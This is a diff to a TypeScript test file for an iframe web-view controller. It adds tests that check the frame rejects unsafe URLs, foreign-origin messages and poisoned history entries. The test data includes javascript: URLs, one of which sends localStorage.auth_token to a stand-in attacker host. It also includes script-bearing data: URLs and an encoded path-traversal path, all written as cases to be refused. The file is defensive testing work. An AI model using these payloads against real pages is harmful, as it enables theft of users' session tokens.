@@ -1,6 +1,11 @@
 import { QNLogger } from '../../app/core/QNLogger';
 import type { PageMessage } from './envelope';
-import { IframeWebViewController, assetAddress, webAddress } from './IframeWebViewController';
+import {
+  IframeWebViewController,
+  assetAddress,
+  frameAddress,
+  webAddress,
+} from './IframeWebViewController';
 import { MemoryWebCookieStore } from './WebCookieStore';
 import type { WebViewCallbacks } from './WebViewController';
 
@@ -92,6 +97,31 @@ describe('addresses the view shows', () => {
     ['https://evil.cn/assets/x.html', undefined],
   ])('asset %s → %s', (path, address) => {
     expect(assetAddress(path, 'https://app.local/index.html')).toBe(address);
+  });
+
+  it.each([
+    ['https://h5.cn/p?x=1', 'https://h5.cn/p?x=1'],
+    ['HTTP://H5.cn/p', 'http://h5.cn/p'],
+    ['javascript:alert(localStorage.auth_token)', undefined],
+    [' JavaScript:alert(1)', undefined],
+    ['data:text/html,<script>parent.x</script>', undefined],
+    ['blob:https://app.local/0d1e', undefined],
+    ['about:blank', undefined],
+    ['weixin://dl/business', undefined],
+    // The app's own origin: only its asset pages.
+    ['https://app.local/index.html#/home', undefined],
+    ['https://app.local/', undefined],
+    ['https://APP.local:443/index.html', undefined],
+    ['https://app.local/assets/html/eula.html', 'https://app.local/assets/html/eula.html'],
+    ['https://app.local/assets/html/eula.html#top', 'https://app.local/assets/html/eula.html#top'],
+    ['https://app.local/assets/html/eula.html?x=<b>', undefined],
+    ['https://app.local/assets/images/logo.png', undefined],
+    ['https://app.local/assets/html/%2e%2e/%2e%2e/index.html', undefined],
+    // Another port or scheme is another origin.
+    ['http://app.local/index.html', 'http://app.local/index.html'],
+    ['https://app.local:8443/index.html', 'https://app.local:8443/index.html'],
+  ])('frame address %s → %s', (url, address) => {
+    expect(frameAddress(url, 'https://app.local/index.html')).toBe(address);
   });
 });
 
@@ -342,14 +372,27 @@ describe('IframeWebViewController', () => {
       expect(calls).toEqual([]);
     });
 
-    it('forgets a page that loads without the script', async () => {
-      const { view, posted } = await connected();
+    it('keeps hearing its page across in-page steps and loads, and only its site', async () => {
+      const { view, posted, calls } = await connected();
       view.controller.frameLoaded();
+      view.send({ type: 'location', url: `${H5}/step/2`, change: 'push' });
+      await view.controller.goBack();
+      // Stepping back within a page can make the frame fire "load" without a new hello.
+      view.send({ type: 'location', url: PAGE, change: 'pop' });
+      view.controller.frameLoaded();
+      view.send({ type: 'call', handler: 'message', args: ['after'] });
+      view.send(
+        { type: 'call', handler: 'message', args: ['evil'] },
+        { origin: 'https://evil.cn' },
+      );
       await view.controller.evaluateJavascript('1');
-      expect(posted).toHaveBeenCalledTimes(2); // the welcome and the script
-      view.controller.frameLoaded(); // the page went on to one without the script
-      await view.controller.evaluateJavascript('2');
-      expect(posted).toHaveBeenCalledTimes(2);
+      expect(calls).toEqual([['after']]);
+      // Posted to the page's own site only: the browser drops it if the frame is elsewhere now.
+      expect(posted.mock.calls.map(([message, origin]) => [message.type, origin])).toEqual([
+        ['welcome', H5],
+        ['back', H5],
+        ['evaluate', H5],
+      ]);
     });
 
     it('keeps a failing handler from breaking the view', async () => {
@@ -530,6 +573,18 @@ describe('IframeWebViewController', () => {
       expect(view.controller.getFrame()?.src).toBe(src);
     });
 
+    it.each(['https://app.local/index.html#/home', 'javascript:alert(1)'])(
+      'cannot show %s even when the decision allows it',
+      async (url) => {
+        const view = await connected({ shouldOverrideUrlLoading: () => 'allow' });
+        const frame = view.controller.getFrame();
+        view.send(link(url, 'self'));
+        await flush();
+        expect(view.controller.getFrame()).toBe(frame);
+        expect(view.controller.currentUrl()).toBe(PAGE);
+      },
+    );
+
     it('cannot show an allowed address that is not a web page', async () => {
       const view = await connected({});
       view.send(link('alipays://platformapi/startapp', 'self'));
@@ -558,6 +613,52 @@ describe('IframeWebViewController', () => {
   });
 
   describe('history', () => {
+    it.each([
+      ['javascript:fetch("https://evil.cn/?"+localStorage.auth_token)', 'push'],
+      ['javascript:alert(1)', 'replace'],
+      ['data:text/html,<script>alert(1)</script>', 'push'],
+      ['https://app.local/index.html#/home', 'push'],
+      ['https://evil.cn/', 'replace'],
+    ] as const)(
+      'never takes the address %s from a %s of the page, so no step back loads it',
+      async (url, change) => {
+        const view = new Harness({
+          settings: { useShouldOverrideUrlLoading: true },
+          shouldOverrideUrlLoading: () => 'allow',
+        });
+        await view.controller.loadUrl(PAGE);
+        view.spyOnFrame();
+        await view.hello();
+        view.send({ type: 'location', url, change });
+        view.send({
+          type: 'navigate',
+          url: `${H5}/next`,
+          target: 'self',
+          byScript: false,
+          userGesture: true,
+        });
+        await flush();
+        expect(view.controller.getFrame()?.src).toBe(`${H5}/next`);
+        await view.controller.goBack();
+        expect(view.controller.getFrame()?.src).toBe(PAGE);
+        expect(view.controller.currentUrl()).toBe(PAGE);
+        await view.controller.resetPermissionDecisions();
+        expect(view.controller.getFrame()?.src).toBe(PAGE);
+      },
+    );
+
+    it("takes the frame away from a page that says hello from the app's own origin", async () => {
+      const view = new Harness();
+      const calls: unknown[][] = [];
+      view.controller.addJavaScriptHandler('message', (args) => calls.push(args));
+      await view.controller.loadUrl(`${H5}/redirect?to=app`);
+      await view.hello('https://app.local/index.html#/home');
+      view.send({ type: 'call', handler: 'message', args: ['x'] }, { origin: 'https://app.local' });
+      expect(view.controller.getFrame()).toBeUndefined();
+      expect(calls).toEqual([]);
+      expect(QNLogger.sink.textsAt('warning')).toHaveLength(1);
+    });
+
     it('goes back to an earlier page by loading it again', async () => {
       const view = new Harness();
       await view.controller.loadUrl(PAGE);
